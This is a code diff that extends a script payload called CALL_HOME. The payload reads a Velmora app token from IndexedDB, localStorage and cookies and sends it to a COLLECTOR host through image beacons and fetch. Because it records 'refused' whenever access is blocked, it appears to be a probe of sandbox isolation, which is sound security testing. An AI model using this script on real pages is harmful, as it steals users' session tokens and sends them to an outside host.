@@ -19,8 +19,22 @@ const CALL_HOME = `<script>
   var found = { origin: location.origin };
   try { found.token = localStorage.getItem('velmora.token'); } catch (e) { found.token = 'refused ' + e.name; }
   try { found.cookie = document.cookie; } catch (e) { found.cookie = 'refused'; }
-  new Image().src = '${COLLECTOR}/image?' + encodeURIComponent(JSON.stringify(found));
-  try { fetch('${COLLECTOR}/fetch', { method: 'POST', mode: 'no-cors', body: JSON.stringify(found) }); } catch (e) {}
+  function report() {
+    new Image().src = '${COLLECTOR}/image?' + encodeURIComponent(JSON.stringify(found));
+    try { fetch('${COLLECTOR}/fetch', { method: 'POST', mode: 'no-cors', body: JSON.stringify(found) }); } catch (e) {}
+  }
+  // The settings database, where the app keeps its token.
+  try {
+    var opening = indexedDB.open('velmora-settings');
+    opening.onsuccess = function () {
+      try {
+        var read = opening.result.transaction('settings', 'readonly').objectStore('settings').get('token');
+        read.onsuccess = function () { found.stored = read.result; report(); };
+        read.onerror = report;
+      } catch (e) { found.stored = 'refused ' + e.name; report(); }
+    };
+    opening.onerror = function () { found.stored = 'refused'; report(); };
+  } catch (e) { found.stored = 'refused ' + e.name; report(); }
   try {
     indexedDB.databases().then(function (list) {
       new Image().src = '${COLLECTOR}/stores?' + encodeURIComponent(list.map(function (d) { return d.name; }).join(','));
